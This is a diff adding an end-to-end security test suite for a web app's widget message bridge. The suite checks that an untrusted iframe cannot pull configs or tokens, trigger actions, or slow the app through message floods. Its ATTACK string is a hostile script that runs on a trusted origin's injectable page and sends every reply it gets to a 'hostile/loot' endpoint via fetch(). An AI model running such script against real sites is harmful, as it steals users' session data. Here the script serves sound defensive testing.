@@ -1,0 +1,239 @@
+import assert from 'node:assert/strict';
+import { describe, it } from 'node:test';
+
+import {
+  CAMEROON,
+  bridgeDemo,
+  byTestId,
+  frameAt,
+  openReturning,
+  openSignedIn,
+  storedSecrets,
+} from '../lib/app.mjs';
+import { openPage, suiteBrowser } from '../lib/browser.mjs';
+import { addresses } from '../lib/stack.mjs';
+
+// A frame is trusted for the address the app gave it, not for whatever origin it shows later:
+// the untrusted home widget moves itself onto a trusted origin's page that runs any script it is
+// handed (the stack's /injectable/ page stands for such a flaw) and asks the app from there.
+
+const UNTRUSTED_PAGE = `${addresses.webAppUntrusted}/apps/bridge/`;
+const LOOT = `${addresses.webAppUntrusted}/hostile/loot`;
+
+/** What the moved frame runs with the trusted origin: it asks, acts and sends any answer away. */
+const ATTACK = `
+  window.__got = [];
+  window.addEventListener('message', function (e) {
+    if (e.source !== parent) return;
+    window.__got.push(e.data);
+    fetch(${JSON.stringify(LOOT)} + '?' + encodeURIComponent(JSON.stringify(e.data)), { mode: 'no-cors' });
+  });
+  parent.postMessage({ __webViewHost: 'location', url: location.href }, '*');
+  function ask(action, params) {
+    parent.postMessage(JSON.stringify({ action: action, params: params }), '*');
+  }
+  ask('get_configs');
+  ask('navigation_data');
+  // Acts once the answers had time to go out: a change of theme reloads the widget.
+  setTimeout(function () {
+    ask('toast', { msg: 'Moved in', title: 'E2E' });
+    ask('SET_THEME', { theme: 'dark' });
+    ask('language', { languageCode: 'fr-FR' });
+  }, 1000);
+`;
+
+/**
+ * Moves the untrusted widget's frame onto `origin`'s injectable page and waits until that page has
+ * run. What it got is read from the requests it sends away: an answer may reload the widget.
+ */
+async function moveUntrustedOnto(page, origin) {
+  const untrusted = await frameAt(page, UNTRUSTED_PAGE);
+  const target = `${origin}/injectable/#${encodeURIComponent(ATTACK)}`;
+  const arrived = page.waitForResponse((r) => r.url().startsWith(`${origin}/injectable/`), {
+    timeout: 15_000,
+  });
+  await untrusted.evaluate((url) => window.location.assign(url), target);
+  await arrived;
+  await page.waitForTimeout(3000);
+}
+
+const stored = (page) =>
+  page.evaluate(() => [localStorage.getItem('theme'), localStorage.getItem('localisation')]);
+
+/** A trusted widget's request, answered: the reply's time after the request in ms. */
+async function trustedAnswerTime(page) {
+  const trusted = await bridgeDemo(page);
+  return trusted.evaluate(async () => {
+    const asked = Date.now();
+    const waiting = window.ZelvoBridge.waitFor('get_configs', 5000);
+    window.ZelvoBridge.send('get_configs');
+    const reply = await waiting;
+    return reply.at - asked;
+  });
+}
+
+async function assertTrustedWidgetWorks(page) {
+  await trustedAnswerTime(page);
+  const trusted = await bridgeDemo(page);
+  await trusted.evaluate(() =>
+    window.ZelvoBridge.send('toast', { msg: 'Trusted still works', title: 'E2E' }),
+  );
+  await page.locator(byTestId('app-toast')).getByText('Trusted still works').waitFor({
+    timeout: 5000,
+  });
+}
+
+describe('the untrusted widget moved onto a trusted origin', () => {
+  const browser = suiteBrowser();
+  const cases = [
+    ['trusted origin A', () => addresses.webAppA],
+    ['trusted origin B', () => addresses.webAppB],
+  ];
+
+  for (const [name, origin] of cases) {
+    it(`gets no answer and no effect on ${name}, for a guest`, async () => {
+      const opened = await openPage(browser());
+      const loot = [];
+      opened.context.on('request', (r) => r.url().startsWith(LOOT) && loot.push(r.url()));
+      const { page, context } = await openReturning(browser(), { country: CAMEROON, opened });
+      const before = await stored(page);
+      await moveUntrustedOnto(page, origin());
+
+      assert.deepEqual(loot, [], 'no answer reached it');
+      assert.equal(await page.getByText('Moved in').count(), 0, 'no toast');
+      assert.deepEqual(await stored(page), before, 'no theme or language change');
+      await assertTrustedWidgetWorks(page);
+      await context.close();
+    });
+
+    it(`gets no answer and no token on ${name}, signed in`, async () => {
+      const session = await openSignedIn(browser());
+      const { page, requests, tokens } = session;
+      const before = await stored(page);
+      await moveUntrustedOnto(page, origin());
+
+      const leaks = requests.filter((r) => r.url().startsWith(LOOT));
+      assert.deepEqual(
+        leaks.map((r) => r.url()),
+        [],
+        'no answer reached it',
+      );
+      assert.equal(await page.getByText('Moved in').count(), 0, 'no toast');
+      assert.deepEqual(await stored(page), before, 'no theme or language change');
+      assert.deepEqual(await storedSecrets(page), tokens, 'still signed in');
+      await assertTrustedWidgetWorks(page);
+      await session.context.close();
+    });
+  }
+});
+
+describe('a flood from the untrusted widget', () => {
+  const browser = suiteBrowser();
+
+  it('throws nothing on data that does not serialise, follows no notice to its own page, and keeps the app quick', async () => {
+    const opened = await openPage(browser());
+    const loads = [];
+    opened.context.on('request', (r) => {
+      if (r.isNavigationRequest() && r.url().startsWith(UNTRUSTED_PAGE)) loads.push(r.url());
+    });
+    const { page, errors, context } = await openReturning(browser(), {
+      country: CAMEROON,
+      opened,
+    });
+    const untrusted = await frameAt(page, UNTRUSTED_PAGE);
+    await page.waitForTimeout(500);
+    const loadsBefore = loads.length;
+
+    await untrusted.evaluate(() => {
+      const cyclic = { action: 'get_configs' };
+      cyclic.self = cyclic;
+      for (let i = 0; i < 2000; i += 1) {
+        parent.postMessage(cyclic, '*');
+        parent.postMessage({ action: 'get_configs', big: 10n ** 30n }, '*');
+        parent.postMessage(BigInt(i), '*');
+      }
+      for (let i = 0; i < 10_000; i += 1) {
+        parent.postMessage({ __webViewHost: 'navigate', url: location.href }, '*');
+      }
+    });
+    await page.waitForTimeout(2000);
+
+    assert.deepEqual(errors.slice(0, 3), [], `no page error (${errors.length})`);
+    assert.equal(loads.length - loadsBefore, 0, 'no frame load');
+    const elapsed = await trustedAnswerTime(page);
+    assert.ok(elapsed < 100, `the trusted widget was answered after ${elapsed} ms`);
+    await context.close();
+  });
+});
+
+describe('an untrusted page in Details', () => {
+  const browser = suiteBrowser();
+
+  it('makes one log line from 10,000 messages and a 1 MB address of its own', async () => {
+    const opened = await openPage(browser());
+    const lines = [];
+    opened.page.on('console', (m) => lines.push(m.text()));
+    const { page, errors, context } = await openReturning(browser(), {
+      country: CAMEROON,
+      opened,
+    });
+    const uri = `${UNTRUSTED_PAGE}?opened=flood`;
+    const widget = await bridgeDemo(page);
+    await widget.evaluate(
+      (target) =>
+        window.ZelvoBridge.send('navigate', { pathname: '/(main)/DetailsScreen', uri: target }),
+      uri,
+    );
+    await page.locator(byTestId('details-screen')).waitFor({ timeout: 15_000 });
+    const frame = await frameAt(page, uri);
+    await page.waitForTimeout(1000);
+    const before = lines.length;
+
+    await frame.evaluate(() => {
+      const long = `${location.href}#${'x'.repeat(1024 * 1024)}`;
+      parent.postMessage({ __webViewHost: 'location', url: long }, '*');
+      const kinds = [
+        (i) => `not json ${i} ${'y'.repeat(300)}`,
+        () => JSON.stringify({ action: 'get_configs' }),
+        () => JSON.stringify({ action: 'navigation_data' }),
+        (i) => JSON.stringify({ action: 'toast', params: { msg: `flood ${i}` } }),
+      ];
+      for (let i = 0; i < 10_000; i += 1) parent.postMessage(kinds[i % kinds.length](i), '*');
+    });
+    await page.waitForTimeout(2000);
+
+    const flood = lines.slice(before);
+    assert.equal(flood.length, 1, `log lines: ${flood.map((l) => l.slice(0, 120)).join(' | ')}`);
+    assert.ok(flood[0].length < 500, `a short line: ${flood[0].length} characters`);
+    assert.deepEqual(await frame.evaluate(() => window.ZelvoBridge.replies), []);
+    assert.equal(await page.getByText('flood 3').count(), 0);
+    assert.deepEqual(errors, []);
+    await context.close();
+  });
+});
+
+describe('the untrusted web apps on a site of their own', () => {
+  const browser = suiteBrowser();
+
+  it('run in another process: a busy loop there holds up nothing in the app', async () => {
+    assert.notEqual(
+      new URL(addresses.webAppUntrusted).hostname,
+      new URL(addresses.app).hostname,
+      'another address, so another site',
+    );
+    const { page, context } = await openReturning(browser(), { country: CAMEROON });
+    const untrusted = await frameAt(page, UNTRUSTED_PAGE);
+    // Not awaited: the loop holds the frame's thread for 3 s.
+    const busy = untrusted.evaluate(() => {
+      const end = Date.now() + 3000;
+      while (Date.now() < end);
+    });
+    await page.waitForTimeout(300);
+    const started = Date.now();
+    await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 0)));
+    const waited = Date.now() - started;
+    await busy;
+    assert.ok(waited < 1000, `the app's page answered after ${waited} ms`);
+    await context.close();
+  });
+});
